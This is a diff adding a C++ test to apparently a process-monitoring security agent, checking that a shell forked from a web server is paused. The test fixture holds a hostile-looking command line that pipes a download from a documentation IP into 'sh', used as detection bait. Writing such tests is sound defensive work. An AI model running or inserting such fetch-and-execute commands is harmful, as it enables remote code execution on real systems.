@@ -10,6 +10,7 @@
 
 #include <charconv>
 #include <chrono>
+#include <csignal>
 #include <filesystem>
 #include <fstream>
 #include <functional>
@@ -207,6 +208,35 @@ INSTANTIATE_TEST_SUITE_P(
              "/bin/sh -c 'nohup sleep 61 > /dev/null 2>&1 &'; sleep 600; true", harmless_job,
              false}),
     [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.name); });
+
+// A web server started a moment ago, its shell's work started in a shell of its own, and the
+// shell running another program since, all appear in one pass of the agent (it was slow to look:
+// here it is stopped meanwhile). The work is judged with the web server for its parent, paused,
+// and stays paused past the next watch cycles. Each round meets an agent that judged the last.
+TEST(RunForkHostileLate, WorkThatAppearsWithItsWebServerInOnePassIsPaused) {
+  TempFolder dir;
+  RunningAgent agent(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
+                                              "--update", "off"});
+  ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
+  for (int round = 1; round <= 3; ++round) {
+    SCOPED_TRACE("round " + std::to_string(round));
+    ASSERT_EQ(kill(agent.pid(), SIGSTOP), 0);
+    HostileChild server(
+        "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' & exec sleep 62\"; "
+        "sleep 600; true");
+    std::optional<pid_t> inner = find_process(inner_shell, 5s);
+    std::optional<pid_t> outer =
+        find_process([](const Seen& seen) { return seen.command_line == "sleep 62"; }, 5s);
+    ASSERT_EQ(kill(agent.pid(), SIGCONT), 0);
+    ASSERT_TRUE(inner && outer) << "the shells did not start";
+    EXPECT_TRUE(wait_for_state(*inner, 'T', 5s)) << agent.out();
+    std::this_thread::sleep_for(3s);
+    EXPECT_EQ(process_state(*inner), 'T') << agent.out();
+    kill(*inner, SIGKILL);
+    kill(*inner, SIGCONT);
+    kill(*outer, SIGKILL);
+  }
+}
 
 // A shell paused for its download-and-run command and released by the owner runs on; a fork it
 // makes afterwards runs the released program and is left alone too.
